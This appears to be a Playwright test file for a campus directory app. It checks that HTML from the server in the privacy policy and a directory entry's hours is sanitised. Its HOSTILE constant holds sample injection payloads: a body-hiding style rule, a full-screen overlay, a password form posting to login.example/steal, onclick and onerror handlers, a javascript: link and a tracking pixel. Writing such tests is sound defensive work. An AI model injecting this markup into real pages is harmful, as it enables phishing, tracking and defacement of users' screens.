// Outside markup (a directory column, the privacy policy) is cleaned to what it is for: text formatting, lists,
// tables, links out of the app and images from the deployment's own hosts.
import type { Page } from '@playwright/test';
import { MAIN_API_KEY } from '../local-campus-service/campus/clients';
import type { ClientInfoResponse } from '../local-campus-service/campus/index';
import { expect, test } from './fixtures';
import type { AppPage } from './pages/app.page';
import { HomeSheet } from './pages/home-sheet.page';
import { SideMenu } from './pages/menu.page';
import { checkScreen } from './pages/screen-evidence';

const CLIENT_INFO = '/v2/PortalParameter/GetClientInfo';

/** One value with each thing outside markup may not do, around text it may show. */
const HOSTILE =
  '<style>body { display: none !important; }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: #000; color: red">Covering text</div>' +
  '<form action="https://login.example/steal"><input name="password" placeholder="Password">' +
  '<button>Sign in</button></form>' +
  '<p><b id="hostileId">Bold</b> <i>italic</i></p><ul><li>Listed</li></ul><table><tr><td>Cell</td></tr></table>' +
  '<a href="https://info.example/visit" onclick="window.hostileClick = true">Visitor information</a> ' +
  '<a href="javascript:window.hostileScheme = true">Scheme link</a> ' +
  '<a href="tel:+15551234567">Call the desk</a> <a href="mailto:desk@example.org">Write to the desk</a> ' +
  '<a href="/preview/locating">Inner link</a>' +
  '<img src="https://tracker.example/pixel.png" alt="Tracker">' +
  '<img src="/assets/icon/home/search.svg" name="hostileName" alt="Own picture" onerror="window.hostileImage = true">';

const ALLOWED_LINKS = ['https://info.example/visit', 'tel:+15551234567', 'mailto:desk@example.org'];

interface Violation {
  directive: string;
  sample: string;
}

async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const found: unknown[] = [];
    (window as unknown as { policyViolations: unknown[] }).policyViolations = found;
    document.addEventListener('securitypolicyviolation', (event) =>
      found.push({ directive: event.effectiveDirective, sample: event.sample }),
    );
  });
}

/** The client data with the value in the privacy policy and in Blood Draw's hours. */
function hostileClient(app: AppPage): ClientInfoResponse {
  app.campus.clients.updatePortal(MAIN_API_KEY, { PrivacyPolicyText: HOSTILE });
  const info = structuredClone(app.campus.clients.clientInfo(MAIN_API_KEY)!);
  for (const category of info.DestinationResponse.DestinationTypes) {
    for (const destination of category?.Destinations ?? []) {
      if (destination.DisplayText === 'Blood Draw') (destination as Record<string, unknown>)['Hours'] = HOSTILE;
    }
  }
  return info;
}

/** What the cleaned value left in the page, and what it could have changed outside it. */
async function expectCleaned(app: AppPage, shown: ReturnType<Page['locator']>): Promise<void> {
  await expect(shown.getByText('Bold')).toBeVisible();
  await expect(shown.getByRole('listitem').filter({ hasText: 'Listed' })).toBeVisible();
  await expect(shown.getByRole('cell', { name: 'Cell' })).toBeVisible();
  await expect(shown.locator('style, form, input, button, script')).toHaveCount(0);
  await expect(shown.locator('[id], [name], [onclick], [onerror]')).toHaveCount(0);
  const links = await shown.locator('a[href]').evaluateAll((anchors) =>
    anchors.map((a) => ({
      href: a.getAttribute('href'),
      target: a.getAttribute('target'),
      rel: a.getAttribute('rel'),
    })),
  );
  expect(links).toEqual(ALLOWED_LINKS.map((href) => ({ href, target: '_blank', rel: 'noopener noreferrer' })));
  await expect(shown.getByText('Scheme link')).toBeVisible();
  await expect(shown.getByRole('img', { name: 'Tracker' })).toHaveCount(0);
  await expect(shown.getByRole('img', { name: 'Own picture' })).toBeVisible();
  // The covering block stays as text in its place.
  const cover = await shown.getByText('Covering text').evaluate((element) => getComputedStyle(element).position);
  expect(cover).toBe('static');
  expect(
    await app.page.evaluate(() => ({
      body: getComputedStyle(document.body).display,
      id: 'hostileId' in window,
      name: 'hostileName' in document,
      ran: ['hostileClick', 'hostileScheme', 'hostileImage'].filter((name) => name in window),
      violations: (window as unknown as { policyViolations: Violation[] }).policyViolations,
    })),
  ).toEqual({ body: 'block', id: false, name: false, ran: [], violations: [] });
  expect(app.consoleLines.filter((line) => /Content Security Policy|Refused to/i.test(line.text))).toEqual([]);
}

test.describe('outside markup', () => {
  test("in a directory row's details: cleaned, and the app stays in view", async ({ app }, testInfo) => {
    app.campus.faults.add({ path: CLIENT_INFO, body: hostileClient(app) });
    await recordViolations(app.page);
    await app.page.setViewportSize({ width: 390, height: 844 });
    const menu = new SideMenu(app);
    await menu.start();
    const sheet = new HomeSheet(app.page);
    await sheet.searchBox.click();
    await sheet.searchBox.pressSequentially('phlebotomy');
    const row = sheet.resultList.getByRole('listitem').filter({ hasText: 'Blood Draw' }).first();
    await row.getByRole('button', { name: 'Details ›' }).click();
    await expectCleaned(app, row.locator('lib-column-details'));
    await expect(sheet.searchBox).toBeVisible();
    await checkScreen(app.page, testInfo, 'directory-details-outside-html');
  });

  test('in the privacy policy: cleaned, and the app stays in view', async ({ app }, testInfo) => {
    app.campus.faults.add({ path: CLIENT_INFO, body: hostileClient(app) });
    await recordViolations(app.page);
    await app.page.setViewportSize({ width: 390, height: 844 });
    const menu = new SideMenu(app);
    await menu.start();
    await menu.choose('Privacy Policy');
    const text = app.page.getByTestId('privacy-policy-text');
    await expectCleaned(app, text);
    await expect(app.page.getByRole('button', { name: 'Close' })).toBeVisible();
    await checkScreen(app.page, testInfo, 'privacy-policy-outside-html');
  });
});
